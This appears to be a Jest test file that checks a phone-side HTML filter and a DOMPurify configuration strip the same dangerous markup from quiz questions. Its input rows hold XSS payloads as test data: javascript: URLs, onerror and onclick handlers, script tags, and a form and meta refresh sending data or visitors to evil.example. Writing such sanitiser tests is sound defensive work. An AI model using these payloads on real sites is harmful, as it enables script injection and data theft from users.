/*
 * Each row gives one question's HTML and the single result that two filters must agree on: the
 * phones' own filter, and DOMPurify under the web build's configuration. One jsdom window serves
 * both sides. DOMPurify works on its DOM, and the phone filter's output is parsed in it and
 * written out again before the comparison. The web module's own wrapper is not called here, only
 * its configuration, so a change to that configuration or to the phone filter that makes the two
 * differ on a row fails that row.
 */
import createDOMPurify from 'dompurify';
import { JSDOM } from 'jsdom';

import { filterQuestionMarkup } from './questionMarkupFilter.native';
import { questionPurifyConfig } from './questionMarkupFilter.web';

// A browser's parser and DOM, as the web build and the phones' web views have them.
const { window } = new JSDOM('');
/**
 * The window is passed in because DOMPurify needs a DOM to work on. The instance is given no
 * configuration here, so each `sanitize` call has to bring its own.
 */
const purify = createDOMPurify(window as unknown as Parameters<typeof createDOMPurify>[0]);

/** What a page holds after parsing `html`, written out as the browser writes it. */
function parsed(html: string): string {
  // The div never joins the document; it only lends its parser and serialiser. Both normalise:
  // `&quot;` in text comes back as a plain quote, and a bare `>` in text as `&gt;`.
  const element = window.document.createElement('div');
  element.innerHTML = html;
  return element.innerHTML;
}

const picture = 'data:image/png;base64,AAAA';

// The expected column must be spelled as the DOM serialises it, with double-quoted attributes and
// no slash closing an `img`. The last row shows why the input has to be read as a parser reads it:
// in `<b <i>c</b>` the `<i` is an attribute name of the `b`, so no `i` element ever opens.
describe('the markup of a question, on the phones and on the web', () => {
  it.each([
    [
      'text, structure, lists, tables and pictures stay',
      `<p>Rasmda <b>nechta</b> <i>doira</i> bor?</p><p><img src="${picture}" alt="Doiralar" width="120"></p><ol start="2"><li>Bir</li></ol><table><thead><tr><th colspan="2">Kun</th></tr></thead><tbody><tr><td>1</td><td style="color: red">5</td></tr></tbody></table>`,
      `<p>Rasmda <b>nechta</b> <i>doira</i> bor?</p><p><img src="${picture}" alt="Doiralar" width="120"></p><ol start="2"><li>Bir</li></ol><table><thead><tr><th colspan="2">Kun</th></tr></thead><tbody><tr><td>1</td><td style="color: red">5</td></tr></tbody></table>`,
    ],
    [
      'a picture over https stays, over http or by script it goes',
      '<img src="https://cdn.talvex.uz/a.png"><img src="http://cdn.talvex.uz/a.png"><img src="javascript:alert(1)">',
      '<img src="https://cdn.talvex.uz/a.png"><img><img>',
    ],
    [
      'a form goes with its controls; their text stays',
      '<form action="https://evil.example/steal" method="post"><p>Ism</p><input name="n"><textarea>izoh</textarea><select><option>A</option></select><button formaction="https://evil.example">Yuborish</button></form>',
      '<p>Ism</p>izohAYuborish',
    ],
    [
      'a link goes; its text stays',
      '<p><a href="https://evil.example">Javob</a> va <a href="javascript:alert(1)">shu</a></p>',
      '<p>Javob va shu</p>',
    ],
    [
      'a refresh, a base address and a style sheet go',
      '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css"><style>body { display: none }</style><p>Savol</p>',
      '<p>Savol</p>',
    ],
    [
      'script, handlers, frames and media go with their content',
      '<script>alert(1)</script><p onclick="alert(1)" onmouseover=alert(2)>Savol</p><iframe src="https://evil.example">x</iframe><svg><circle r="5"/></svg><video src="https://a.example/v.mp4">v</video><noscript>n</noscript>',
      '<p>Savol</p>',
    ],
    [
      'identifiers, classes and data go, as they would reach the page',
      '<p id="content" class="question-html" data-x="1" aria-hidden="true" title="Izoh">Savol</p>',
      '<p title="Izoh">Savol</p>',
    ],
    [
      'escaped text stays text',
      '<p>2 &lt; 3 &amp;&amp; 5 &gt; 4, &quot;qo&#39;shtirnoq&quot; &nbsp;&copy; & so&#x27;z</p><p>1 < 2</p>',
      '<p>2 &lt; 3 &amp;&amp; 5 &gt; 4, "qo\'shtirnoq" &nbsp;© &amp; so\'z</p><p>1 &lt; 2</p>',
    ],
    [
      'attribute values keep their quotes inside',
      `<img src="${picture}" alt='"Doira" > 2'><p title="a&quot;b">x</p>`,
      `<img src="${picture}" alt="&quot;Doira&quot; > 2"><p title="a&quot;b">x</p>`,
    ],
    [
      'comments, declarations and tags cut short go',
      '<!-- <img src=x onerror=alert(1)> --><!DOCTYPE html><?xml version="1.0"?><p>Savol</p><b title="open',
      '<p>Savol</p>',
    ],
    [
      'a tag written in capitals or with odd spacing reads as the parser reads it',
      '<P\tALIGN=center\n>Savol</P ><IMG\nSRC="javascript:alert(1)"/>',
      '<p align="center">Savol</p><img>',
    ],
    [
      'attributes run together or cut short read as the parser reads them',
      '<p title="x"onclick="alert(1)">a</p><img src=x/onerror=alert(1)><b <i>c</b>',
      '<p title="x">a</p><img><b>c</b>',
    ],
  ])('%s', (_, html, expected) => {
    // Parsing first forgives differences of spelling only: a filter that leaves `1 < 2` and one
    // that writes `1 &lt; 2` both come out as the latter.
    expect(parsed(filterQuestionMarkup(html))).toBe(expected);
    expect(purify.sanitize(html, questionPurifyConfig)).toBe(expected);
  });
});
